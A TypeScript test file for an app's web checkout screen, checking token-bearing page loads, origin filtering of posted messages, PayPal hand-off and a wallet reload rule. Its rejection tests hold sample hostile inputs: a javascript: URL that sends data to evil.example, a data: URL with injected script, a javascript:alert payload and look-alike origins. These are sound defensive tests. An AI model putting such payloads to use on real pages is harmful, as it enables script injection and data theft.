// @vitest-environment jsdom
import { act, fireEvent, screen, waitFor } from '@testing-library/react';
import { useEffect } from 'react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { setApiBaseUrl } from '#/data/network/apiConfig';
import { ApiTokenStore } from '#/data/repository/apiToken';
import { injector } from '#/globals';
import { useNavigator } from '#/main/navigator';
import { WebCheckoutScreenArgs } from '#/main/routeArgs';
import { installPlatform, platform } from '#/platform';
import { FakeWebViewService, type FakeWebView } from '#/platform/testing/webViewFake';
import { pageNames, renderScreen } from '#/ui/testing/renderScreen';
import { setUpViewTest, t } from '#/ui/testing/viewSetup';
import { readCheckoutMessage } from './checkoutSession';
import { WebCheckoutScreen } from './WebCheckoutScreen';

/**
 * The API base in `beforeEach` is built on this, so the session's `schoolOrigin` comes out as this
 * exact string, and `post` can use it as the default sender.
 */
const school = 'https://school.example';
/**
 * Already carries a query, as `checkoutAddress` needs: appending "&app=123" gives
 * `?cart=k1&app=123`.
 */
const cartUrl = `${school}/checkout/cart/?cart=k1`;
const paypalUrl = 'https://paypal.example/checkoutnow?order=p1';

let webViews: FakeWebViewService;
let tokens: ApiTokenStore;

// The order counts. The platform has to be installed before the token store is built, because the
// store is made from `platform().protectedStore`, and the injector is emptied before the new store
// is registered. The saved '7|abc' is what the expected token loads show.
beforeEach(async () => {
  setUpViewTest();
  webViews = new FakeWebViewService(true);
  installPlatform({ webView: webViews });
  setApiBaseUrl(`${school}/wp-json/kv_lms/v1/`);
  injector.reset();
  tokens = new ApiTokenStore(platform().protectedStore);
  injector.registerSingleton(ApiTokenStore, tokens);
  await tokens.save('7|abc');
});
// The base address outlives a test, so it is cleared here and the next test starts from its own
// `beforeEach`.
afterEach(() => {
  setApiBaseUrl(null);
  vi.restoreAllMocks();
});

/** The page that opens the checkout and counts how often its push settled. */
const opener = { settled: 0 };
/**
 * Pushing from an effect puts a page under the checkout, so closing can be read as the stack
 * shrinking to ['opener']. The `then` runs when the push settles, so a count of 1 means the
 * checkout closed once and did not settle twice.
 */
function Opener({ url }: { url: string }) {
  const navigator = useNavigator();
  useEffect(() => {
    void navigator.pushNamed('webCheckoutScreen', new WebCheckoutScreenArgs(url)).then(() => {
      opener.settled += 1;
    });
  }, [navigator, url]);
  return <p>opener</p>;
}

/**
 * Mounts the opener and returns once the first view has had its loads. The counter is reset here
 * because it is shared by the whole module. `view` stays the first view even after PayPal opens
 * another, while `stack` is a function because the pages change during a test.
 */
async function open(url = cartUrl, walletHost = '') {
  opener.settled = 0;
  const app = renderScreen(<Opener url={url} />, {
    name: 'opener',
    routes: { webCheckoutScreen: () => <WebCheckoutScreen walletHost={walletHost} /> },
  });
  // The view appears late: the opener pushes in an effect, and the checkout opens its session in
  // an effect of its own.
  await waitFor(() => expect(webViews.views.length).toBeGreaterThan(0));
  // The second load waits for the token store.
  await act(() => Promise.resolve());
  // A text goes out untouched in `post` below, so broken JSON can be sent; other values are turned
  // into JSON first.
  return { ...app, view: webViews.view(0), stack: () => pageNames(app.navigatorKey) };
}

/**
 * `from` is spread after the school's origin, so a test that names another origin replaces the
 * default, and an empty `from` keeps it.
 */
const post = (view: FakeWebView, message: unknown, from: { origin?: string; fromTopPage?: boolean } = {}) =>
  act(() =>
    view.post(typeof message === 'string' ? message : JSON.stringify(message), { origin: school, ...from }),
  );

describe('loading the checkout', () => {
  // The sequence is the rule being held: the plain load comes first, and the cache is cleared
  // before the token load so that the second request is not answered from the first one's copy.
  it('loads the cart with "&app=123", then clears the cache and loads it again with the token', async () => {
    const { view } = await open();
    expect(view.calls).toEqual([
      `load ${cartUrl}&app=123`,
      'clearCache',
      `load ${cartUrl}&app=123 token=7|abc`,
    ]);
    expect(screen.getByRole('heading', { name: t('checkout_title') })).toBeInTheDocument();
    expect(view.host).toBe(screen.getByTestId('checkout-view'));
    expect(view.title).toBe(t('checkout_title'));
  });

  // Each row fails one condition of the token load: the platform's headers, the origin (twice) or
  // a stored token. The third address begins with the school's full text, so a prefix check would
  // accept it; comparing parsed origins does not.
  it.each([
    ['a frame, which sends no headers', false, cartUrl, '7|abc'],
    ['a page of another origin', true, paypalUrl, '7|abc'],
    ['a page on the school only by its name', true, 'https://school.example.evil.test/cart?x=1', '7|abc'],
    ['a learner signed out', true, cartUrl, ''],
  ])('%s loads once, without the token', async (_case, sendsHeaders, url, token) => {
    // Set before `open`, because the session consults both the header flag and the store while the
    // page is mounting.
    webViews.sendsHeaders = sendsHeaders;
    await tokens.save(token);
    const read = vi.spyOn(tokens, 'read');
    const { view } = await open(url);
    expect(view.calls).toEqual([`load ${url}&app=123`]);
    // The signed-out row is left out: there the headers and the origin are fine, so the store has
    // to be read to learn that the token is empty. The other rows return before reading it.
    if (!sendsHeaders || url !== cartUrl) expect(read).not.toHaveBeenCalled();
  });

  it.each([
    'javascript:fetch("//evil.example/?t="+localStorage.length)//',
    'data:text/html,<script>parent.postMessage("x","*")</script>',
    '/checkout/cart/?cart=k1',
  ])('a cart at %j loads nothing and shows the failure, also when tried again', async (url) => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    await open(url);
    await screen.findByText(t('network_error'));
    expect(webViews.views.map((v) => v.calls)).toEqual([['close']]);
    expect(screen.queryByRole('progressbar', { name: 'loading' })).toBeNull();
    fireEvent.click(screen.getByRole('button', { name: t('error_button') }));
    await act(() => Promise.resolve());
    expect(screen.getByText(t('network_error'))).toBeInTheDocument();
    expect(screen.queryByRole('progressbar', { name: 'loading' })).toBeNull();
    expect(webViews.views.map((v) => v.calls)).toEqual([['close'], ['close']]);
  });

  it('a view that fails to open shows the failure, and trying again loads the cart', async () => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    let refuse = true;
    const realOpen = webViews.open.bind(webViews);
    vi.spyOn(webViews, 'open').mockImplementation((listeners, title) => {
      const view = realOpen(listeners, title);
      const load = view.load.bind(view);
      view.load = (url, headers) => (refuse ? Promise.reject(new Error('no view')) : load(url, headers));
      return view;
    });
    await open();
    await screen.findByText(t('network_error'));
    expect(webViews.view(0).closed).toBe(true);
    refuse = false;
    fireEvent.click(screen.getByRole('button', { name: t('error_button') }));
    await waitFor(() => expect(screen.queryByText(t('network_error'))).toBeNull());
    expect(screen.getByRole('progressbar', { name: 'loading' })).toBeInTheDocument();
    const view = webViews.view(1);
    expect(view.host).toBe(screen.getByTestId('checkout-view'));
    await waitFor(() =>
      expect(view.calls).toEqual([
        `load ${cartUrl}&app=123`,
        'clearCache',
        `load ${cartUrl}&app=123 token=7|abc`,
      ]),
    );
  });

  // The spinner is there before any page event because `loading` begins as true; after that it
  // follows the view's start and finish callbacks.
  it('shows the progress from a page start to its end', async () => {
    const { view } = await open();
    const spinner = () => screen.queryByRole('progressbar', { name: 'loading' });
    expect(spinner()).toBeInTheDocument();
    act(() => view.finished(cartUrl));
    expect(spinner()).toBeNull();
    act(() => view.started(`${school}/checkout/cart/pay`));
    expect(spinner()).toBeInTheDocument();
  });
});

describe('the lmsEvent channel', () => {
  // The first session waits on the push of the second page. When that page is popped the promise
  // settles and the first session closes its own page, so one tap removes two pages and the
  // opener's push settles once.
  it('PayPal opens a second view without the token; leaving it closes both', async () => {
    const app = await open();
    post(app.view, { event_type: 'order_created', payment_code: 'paypal', url: paypalUrl });
    await waitFor(() => expect(webViews.views).toHaveLength(2));
    expect(webViews.view(1).calls).toEqual([`load ${paypalUrl}&app=123`]);
    expect(app.stack()).toEqual(['opener', 'webCheckoutScreen', 'webCheckoutScreen']);

    // Both checkout pages have a back button in the document; the last one is taken as the button
    // of the page on top.
    const pages = screen.getAllByRole('button', { name: 'back' });
    fireEvent.click(pages[pages.length - 1]!);
    await waitFor(() => expect(app.stack()).toEqual(['opener']));
    expect(opener.settled).toBe(1);
    expect(webViews.views.map((v) => v.closed)).toEqual([true, true]);
  });

  // Only the exact code 'paypal' is singled out, so a missing code and 'card' take the same way to
  // the orders.
  it.each([
    ['without a payment code', { event_type: 'order_created' }],
    ['with another payment code', { event_type: 'order_created', payment_code: 'card' }],
  ])('an order %s opens the order history, and leaving it closes the view', async (_case, message) => {
    const app = await open();
    post(app.view, message);
    await waitFor(() => expect(app.stack()).toEqual(['opener', 'webCheckoutScreen', 'ordersScreen']));
    // Popping the orders settles `openOrders`, and the session then closes the checkout under it.
    act(() => app.navigatorKey.currentState?.pop());
    await waitFor(() => expect(app.stack()).toEqual(['opener']));
    expect(opener.settled).toBe(1);
  });

  it('"plan_order_created" closes the view without opening anything', async () => {
    const app = await open();
    post(app.view, { event_type: 'plan_order_created' });
    await waitFor(() => expect(app.stack()).toEqual(['opener']));
    expect(app.pushed.map((p) => p.name)).toEqual([]);
  });

  // Three groups of rows: data that is not a JSON object, an event or address that is not
  // accepted, and a sender that is not the school's top page. A PayPal order with a bad address
  // asks for nothing; it does not fall back to the orders. Port 8443 makes another origin even
  // though the host is the same.
  it.each<[string, unknown, { origin?: string; fromTopPage?: boolean }]>([
    ['not JSON', '{event_type: order_created', {}],
    ['a JSON text, not an object', '"plan_order_created"', {}],
    ['a JSON array', '[{"event_type":"plan_order_created"}]', {}],
    ['another event', { event_type: 'cart_updated' }, {}],
    ['a PayPal message without url', { event_type: 'order_created', payment_code: 'paypal' }, {}],
    [
      'a PayPal url that is not absolute',
      { event_type: 'order_created', payment_code: 'paypal', url: '/checkoutnow?order=p1' },
      {},
    ],
    [
      'a PayPal url that is a script',
      { event_type: 'order_created', payment_code: 'paypal', url: 'javascript:alert(1)' },
      {},
    ],
    ['another origin', { event_type: 'plan_order_created' }, { origin: 'https://paypal.example' }],
    ['a look-alike origin', { event_type: 'plan_order_created' }, { origin: 'https://school.example:8443' }],
    ['a frame inside the page', { event_type: 'plan_order_created' }, { fromTopPage: false }],
  ])('%s changes nothing', async (_case, message, from) => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    const app = await open();
    post(app.view, message, from);
    // Nothing is expected to happen, so there is nothing to wait for; 20 ms of real time lets a
    // mistaken navigation show up before the checks.
    await act(() => new Promise((resolve) => setTimeout(resolve, 20)));
    expect(app.stack()).toEqual(['opener', 'webCheckoutScreen']);
    expect(webViews.views).toHaveLength(1);
    expect(app.pushed).toEqual([]);
  });

  // The first message sets the session's `decided` flag before the orders open, so the two later
  // ones are dropped while the checkout is still on the stack under them.
  it('takes one outcome: a message after one that opened the orders changes nothing', async () => {
    const app = await open();
    post(app.view, { event_type: 'order_created' });
    await waitFor(() => expect(app.stack()).toContain('ordersScreen'));
    post(app.view, { event_type: 'plan_order_created' });
    post(app.view, { event_type: 'order_created', payment_code: 'paypal', url: paypalUrl });
    expect(app.stack()).toEqual(['opener', 'webCheckoutScreen', 'ordersScreen']);
    expect(webViews.views).toHaveLength(1);
  });

  it('logs only the event and the payment code', async () => {
    const lines: string[] = [];
    vi.spyOn(console, 'log').mockImplementation((line: string) => void lines.push(line));
    const app = await open();
    post(app.view, { event_type: 'order_created', payment_code: 'paypal', url: paypalUrl, key: 'k1' });
    expect(lines.filter((l) => l.startsWith('lmsEvent'))).toEqual(['lmsEvent: order_created paypal']);
    // Looks through all captured lines, not just the event's: the PayPal host, the cart key and
    // the end of the token must appear in none of them.
    expect(lines.join('\n')).not.toMatch(/paypal\.example|k1|abc/);
  });

  // The native close arrives through the `closed` callback, not a message, and pops the page in
  // the same way.
  it('the learner closing the native view closes the page', async () => {
    const app = await open();
    act(() => app.view.closeByLearner());
    await waitFor(() => expect(app.stack()).toEqual(['opener']));
  });
});

describe('whose pages are obeyed', () => {
  const shop = 'https://shop.example';
  const shopCart = `${shop}/checkout/cart/?cart=k1`;

  it("the pages of the cart's own origin, when the school keeps its shop apart", async () => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    const app = await open(shopCart);
    // The token goes to the school's REST origin only.
    expect(app.view.calls).toEqual([`load ${shopCart}&app=123`]);
    post(app.view, { event_type: 'plan_order_created' }, { origin: school });
    await act(() => new Promise((resolve) => setTimeout(resolve, 20)));
    expect(app.stack()).toEqual(['opener', 'webCheckoutScreen']);
    post(app.view, { event_type: 'plan_order_created' }, { origin: shop });
    await waitFor(() => expect(app.stack()).toEqual(['opener']));
  });

  it("the PayPal view obeys the shop's pages, not PayPal's own", async () => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    const app = await open(shopCart);
    post(app.view, { event_type: 'order_created', payment_code: 'paypal', url: paypalUrl }, { origin: shop });
    await waitFor(() => expect(webViews.views).toHaveLength(2));
    const paypal = webViews.view(1);
    post(paypal, { event_type: 'order_created' }, { origin: 'https://paypal.example' });
    await act(() => new Promise((resolve) => setTimeout(resolve, 20)));
    expect(app.stack()).toEqual(['opener', 'webCheckoutScreen', 'webCheckoutScreen']);
    // PayPal hands back to a shop page, which tells the outcome.
    post(paypal, { event_type: 'order_created', payment_code: 'paypal_completed' }, { origin: shop });
    await waitFor(() =>
      expect(app.stack()).toEqual(['opener', 'webCheckoutScreen', 'webCheckoutScreen', 'ordersScreen']),
    );
  });
});

describe('the mobile-wallet rule', () => {
  // 'wallet' is found inside the host name pay.wallet.example. `before` skips the opening loads,
  // so the slice holds just the reload; the second start adds nothing because the rule runs once
  // per view.
  it('reloads the checkout without the token once, when a page of the wallet starts', async () => {
    const { view } = await open(cartUrl, 'wallet');
    const before = view.calls.length;
    act(() => view.started('https://pay.wallet.example/start'));
    await act(() => Promise.resolve());
    expect(view.calls.slice(before)).toEqual(['clearCache', `load ${cartUrl}&app=123`]);
    act(() => view.started('https://pay.wallet.example/again'));
    await act(() => Promise.resolve());
    expect(view.calls).toHaveLength(before + 2);
  });

  // The fragment is compared with the host name alone, so `/wallet/pay` on the school's host does
  // not count. An unknown address arrives as null and is not tested at all.
  it.each([
    ['the rule is off', '', 'https://pay.wallet.example/start'],
    ['another host starts', 'wallet', `${school}/checkout/cart/pay`],
    ['the fragment is only in the path', 'wallet', `${school}/wallet/pay`],
    ['the address is not known', 'wallet', null],
  ])('nothing reloads when %s', async (_case, fragment, started) => {
    const { view } = await open(cartUrl, fragment);
    const before = view.calls.length;
    act(() => view.started(started));
    await act(() => Promise.resolve());
    expect(view.calls).toHaveLength(before);
  });
});

// Tests the parser without a screen. A payment code of 7 is not a text, so it counts as no PayPal
// order and gives 'orders', while a PayPal order whose url is 7 gives 'none'. The text 'null'
// parses to a value whose `typeof` is 'object', so it needs its own check, and the empty text
// fails to parse.
describe('readCheckoutMessage', () => {
  it.each([
    ['{"event_type":"order_created","payment_code":"paypal","url":"http://p.example/x"}', 'paypal'],
    ['{"event_type":"order_created","payment_code":"paypal","url":"ftp://p.example/x"}', 'none'],
    ['{"event_type":"order_created","payment_code":"paypal","url":7}', 'none'],
    ['{"event_type":"order_created","payment_code":7}', 'orders'],
    ['{"event_type":"plan_order_created","payment_code":"paypal"}', 'close'],
    ['{"event_type":["order_created"]}', 'none'],
    ['null', 'none'],
    ['', 'none'],
  ])('%s asks for %s', (data, kind) => {
    expect(readCheckoutMessage(data).kind).toBe(kind);
  });
});
